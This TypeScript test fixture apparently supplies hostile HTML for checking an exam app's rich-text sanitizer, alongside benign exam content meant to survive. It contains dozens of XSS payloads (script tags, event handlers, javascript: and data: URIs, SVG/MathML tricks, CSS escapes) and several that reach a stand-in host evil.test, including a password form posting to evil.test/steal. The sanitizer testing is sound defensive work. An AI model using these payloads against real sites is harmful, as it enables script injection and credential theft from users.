/**
 * Server HTML used to try the rich-text rules, in unit tests (jsdom) and in the browser journey
 * (Chromium): hostile texts that must neither run nor reach beyond their block, and the exam
 * content that must come through. `evil.test` marks addresses nothing may ever request;
 * `outside.test` is a link target a student may follow (outside the app); `img.test` serves pictures.
 */

/** [what it tries, the HTML]. Every one calls alert() or reaches evil.test if any part of it survives. */
export const HOSTILE_HTML: ReadonlyArray<readonly [string, string]> = [
  // Scripts
  ['script element', '<script>alert(1)</script>'],
  ['script from another host, upper case', '<SCRIPT SRC=http://evil.test/x.js></SCRIPT>'],
  ['script split around a script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['module script after text', '<p>题干</p><script type="module">alert(1)</script>'],
  ['script inside a template', '<template><script>alert(1)</script><img src=x onerror=alert(1)></template>'],
  ['noscript attribute breaking out', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],

  // Event handlers
  ['onerror on a broken picture', '<img src=x onerror=alert(1)>'],
  ['handler in upper case', '<IMG SRC="x" ONERROR="alert(1)">'],
  ['onload on body', '<body onload=alert(1)><p>x</p></body>'],
  ['onclick on a block', '<div onclick="alert(1)">点我查看答案</div>'],
  ['ontoggle on open details', '<details open ontoggle=alert(1)><summary>解析</summary></details>'],
  ['autofocus with onfocus', '<input autofocus onfocus=alert(1)>'],
  ['marquee onstart', '<marquee onstart=alert(1)>滚动</marquee>'],
  ['unterminated tag with handler', '<img src=x onerror=alert(1)//'],
  ['quotes that close a tag early', '<img """><script>alert(1)</script>">'],
  ['handler beside a harmless style', '<p style="color:red" onmouseover="alert(1)">题干</p>'],
  ['handler on a link', '<a href="tel:10086" onclick="alert(1)">客服</a>'],

  // Schemes that run code or replace the app
  ['javascript: link', '<a href="javascript:alert(1)">解析</a>'],
  ['javascript: in mixed case', '<a href="JaVaScRiPt:alert(1)">解析</a>'],
  ['javascript: written as entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">解析</a>'],
  ['javascript: split by an encoded tab', '<a href="jav&#x09;ascript:alert(1)">解析</a>'],
  ['javascript: after control characters', '<a href=" &#14; javascript:alert(1)">解析</a>'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">解析</a>'],
  ['data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">解析</a>'],
  ['javascript: picture', '<img src="javascript:alert(1)">'],
  ['SVG picture as data', '<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMSkiLz4=">'],
  ['HTML picture as data', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['relative link into the app', '<a href="/#/pages/user/user">我的</a>'],
  ['fragment link', '<a href="#top">回到顶部</a>'],
  ['link asking for the app window', '<a href="https://outside.test/a" target="_self">官网</a>'],
  ['link with a ping', '<a href="https://outside.test/b" ping="http://evil.test/ping">官网</a>'],
  ['picture with a srcset', '<img src="https://img.test/ok.png" srcset="http://evil.test/big.png 2x">'],

  // SVG and MathML
  ['svg onload', '<svg onload=alert(1)></svg>'],
  ['script in svg', '<svg><script>alert(1)</script></svg>'],
  ['svg link with xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">解析</text></a></svg>'],
  ['svg animate onbegin', '<svg><animate onbegin=alert(1) attributeName=x dur=1s></svg>'],
  ['svg set turning a link into script', '<svg><a><set attributeName="href" to="javascript:alert(1)"/><text y="20">x</text></a></svg>'],
  ['srcdoc frame in svg foreignObject', '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>'],
  ['style inside svg', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
  ['MathML namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['MathML link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
  ['MathML annotation-xml', '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)></annotation-xml></math>'],

  // Frames, embedded documents and media
  ['javascript: frame', '<iframe src="javascript:alert(1)"></iframe>'],
  ['srcdoc frame', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
  ['object with an HTML document', '<object data="data:text/html,<script>alert(1)</script>"></object>'],
  ['embed from another host', '<embed src="http://evil.test/x.swf">'],
  ['video source onerror', '<video><source onerror=alert(1)></video>'],
  ['audio onerror', '<audio src=x onerror=alert(1)></audio>'],
  ['image map with a javascript: area', '<img src="https://img.test/map.png" usemap="#m"><map name="m"><area href="javascript:alert(1)" shape="default"></map>'],

  // Document-level elements
  ['meta refresh away from the app', '<meta http-equiv="refresh" content="0;url=http://evil.test/">'],
  ['base changing every address', '<base href="http://evil.test/">'],
  ['style sheet from another host', '<link rel="stylesheet" href="http://evil.test/x.css">'],
  ['style hiding every button', '<style>button,.van-button,.van-nav-bar{display:none!important}</style>'],
  ['style importing a sheet', '<style>@import url(http://evil.test/x.css);</style>'],
  ["the app's own overlay class and root id", '<div id="app" class="van-overlay">遮罩</div>'],
  ['names that clobber the document', '<img name="getElementById" src="https://img.test/ok.png"><a id="location" href="https://outside.test/c">x</a>'],

  // Forms and their controls
  ['form button that reloads the app', '<form><button>查看解析</button></form>'],
  [
    'password form posting to another host',
    '<form action="http://evil.test/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><input type="submit" value="提交"></form>',
  ],
  ['button with a form action', '<button formaction="http://evil.test/steal" form="f">提交答案</button>'],
  ['isindex with an action', '<isindex action="http://evil.test/steal">'],
  ['select and textarea', '<select><option>A</option></select><textarea>填写</textarea>'],

  // Styles that lift a block over the app or hide it
  ['fixed block covering the page', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">覆盖</div>'],
  ['fixed written in capitals', '<div style="POSITION : FIXED; inset:0; Z-INDEX: 9">覆盖</div>'],
  ['property name with a CSS escape', '<div style="color:red;p\\osition:fixed;top:0">覆盖</div>'],
  ['value with a CSS escape', '<div style="position:\\66ixed;top:0">覆盖</div>'],
  ['comment inside a value', '<div style="position:/**/fixed;top:0">覆盖</div>'],
  ['colon written as an entity', '<div style="color:red;position&#58;fixed;top:0">覆盖</div>'],
  ['sticky block', '<div style="position:sticky;top:0;background:#fff">覆盖</div>'],
  ['transform lifting a block up', '<div style="transform:translateY(-300px)">上移</div>'],
  ['negative margin pulling a block up', '<p style="font-size:14px;margin:-300px 0 0 0">上移</p>'],
  ['animation', '<div style="animation:spin 1s infinite">动画</div>'],
  ['filter', '<div style="filter:blur(8px)">模糊</div>'],
  ['background picture from another host', '<div style="background-image:url(http://evil.test/track.png)">x</div>'],
  ['url() hidden in a colour', '<span style="background-color:url(http://evil.test/track.png)">x</span>'],
  ['expression()', '<div style="width:expression(alert(1))">x</div>'],
  ['content', '<span style="content:\'x\'">x</span>'],
  ['behaviours and bindings', '<div style="behavior:url(http://evil.test/x.htc);-moz-binding:url(http://evil.test/x.xml#x)">x</div>'],
  ['display none', '<div style="display:none">隐藏</div>'],
  ['fixed picture the size of the screen', '<img src="https://img.test/ok.png" style="position:absolute;top:0;left:0;width:100vw;height:100vh">'],
  ['var() and calc()', '<span style="color:var(--x);margin-left:calc(-100vw)">x</span>'],
]

/** Exam content that must come through as it was written. */
export const RICH_SAMPLE = [
  '<p style="text-align:center"><strong>例题</strong> 已知 x<sup>2</sup> + y<sub>1</sub> = 1，求 H<sub>2</sub>O 的相对分子质量。</p>',
  '<p><span style="color:#e33;font-weight:bold">重点</span>：<span style="background-color:#fff3c4">易错</span></p>',
  '<img src="https://img.test/figure.png" style="width:120px;height:60px" alt="示意图">',
  '<img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==" width="16" height="16" alt="内嵌图">',
  '<table><thead><tr><th>元素</th><th>相对原子质量</th></tr></thead><tbody><tr><td>H</td><td style="text-align:right">1</td></tr><tr><td colspan="2">O：16</td></tr></tbody></table>',
  '<p>客服 <a href="tel:4000000000">400-000-0000</a>，官网 <a href="https://outside.test/home">outside.test</a></p>',
].join('')
